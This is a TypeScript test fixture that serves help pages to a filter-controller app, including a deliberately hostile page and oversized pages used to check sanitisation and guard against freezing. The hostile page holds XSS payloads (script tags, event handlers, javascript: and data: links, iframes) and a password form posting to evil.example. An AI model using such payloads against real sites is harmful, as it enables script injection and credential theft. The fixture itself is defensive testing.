import { HelpVariant, PeerReply, reply } from '../types';

export const HELP_PATH = '/app/help.html';

const FRIENDLY = `<!DOCTYPE html>
<html lang="de"><head><meta charset="utf-8"><title>Zelnora Hilfe</title></head>
<body>
<h1>Hilfe zur Zelnora App</h1>
<p>Willkommen! Hier finden Sie Antworten auf die häufigsten Fragen rund um Ihre Filtersteuerung.</p>
<h2>Die Steuerung wird nicht gefunden</h2>
<ul>
  <li>Prüfen Sie, ob Ihr Telefon im selben WLAN ist wie die Steuerung.</li>
  <li>Starten Sie die Steuerung neu und warten Sie etwa eine Minute.</li>
</ul>
<h2>Spülungen zählen</h2>
<p>Der <strong>Spülzähler</strong> zeigt die Spülungen seit dem letzten Zurücksetzen. Sie setzen ihn im Dashboard mit einem langen Druck zurück.</p>
<h2>Kontakt</h2>
<p>Schreiben Sie uns: <a href="mailto:service@zelnora.example">service@zelnora.example</a> oder besuchen Sie <a href="https://www.zelnora.example/support">unsere Support-Seite</a>.</p>
</body></html>
`;

/** A help page that tries everything a hostile page could: nothing of it may run or restyle the app. */
const HOSTILE = `<!DOCTYPE html>
<html><head>
<meta http-equiv="refresh" content="0; url=https://evil.example/">
<base href="https://evil.example/">
<link rel="stylesheet" href="https://evil.example/evil.css">
<style>body, ion-app, ion-content { display: none !important; background: red !important; } * { color: red !important; }</style>
<script>window.__helpPwned = (window.__helpPwned || 0) + 1;</script>
</head>
<body onload="window.__helpPwned = 'onload'">
<h1 id="help-title">Hilfe</h1>
<p class="help-text">Ein ganz normaler Absatz mit <b>fettem</b> Text.</p>
<script>window.__helpPwned = 'script';</script>
<img src="x" onerror="window.__helpPwned = 'onerror'">
<svg><script>window.__helpPwned = 'svg';</script><a xlink:href="javascript:window.__helpPwned='svglink'"><text y="20">svg</text></a></svg>
<iframe src="https://evil.example/frame"></iframe>
<iframe srcdoc="<script>parent.__helpPwned='srcdoc'</script>"></iframe>
<object data="https://evil.example/x.swf"></object>
<embed src="https://evil.example/x.swf">
<form action="https://evil.example/steal" method="post"><input name="password" value=""><button type="submit">Senden</button></form>
<a id="js-link" href="javascript:window.__helpPwned='link'">Klick mich</a>
<a id="data-link" href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Daten</a>
<a id="ok-link" href="https://www.zelnora.example/support">Support</a>
<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:red" onclick="window.__helpPwned='click'">Overlay</div>
<p onmouseover="window.__helpPwned='hover'">Fahren Sie hierüber</p>
</body></html>
`;

const DEEP_LEVELS = 100_000;
const NESTED_LEVELS = 40_000;
const HUGE_BYTES = 20 * 1024 * 1024;

/** Pages that try to freeze the app by their shape alone, built on first use. */
const built: Partial<Record<'deep' | 'nested' | 'huge', string>> = {};
const nest = (levels: number) =>
  `<!DOCTYPE html><html><body>${'<div>'.repeat(levels)}Hilfe${'</div>'.repeat(levels)}</body></html>`;
const BUILDERS = {
  // 1.1 MB: 100,000 nested elements around one word
  deep: () => nest(DEEP_LEVELS),
  // 440 kB: 40,000 nested elements, short but as slow to parse
  nested: () => nest(NESTED_LEVELS),
  // 20 MB of plain text in one paragraph
  huge: () =>
    `<!DOCTYPE html><html><body><h1>Hilfe</h1><p>${'Teichfilter '.repeat(HUGE_BYTES / 12)}</p></body></html>`,
};

function pageOf(variant: HelpVariant): string {
  if (variant === 'deep' || variant === 'nested' || variant === 'huge')
    return (built[variant] ??= BUILDERS[variant]());
  return variant === 'hostile' ? HOSTILE : FRIENDLY;
}

export function helpPage(variant: HelpVariant, path: string, method: string): PeerReply {
  if (path !== HELP_PATH || variant === 'missing') return reply(404, 'not found');
  if (method !== 'GET') return reply(405, 'method not allowed');
  return reply(200, pageOf(variant), 'text/html; charset=utf-8');
}
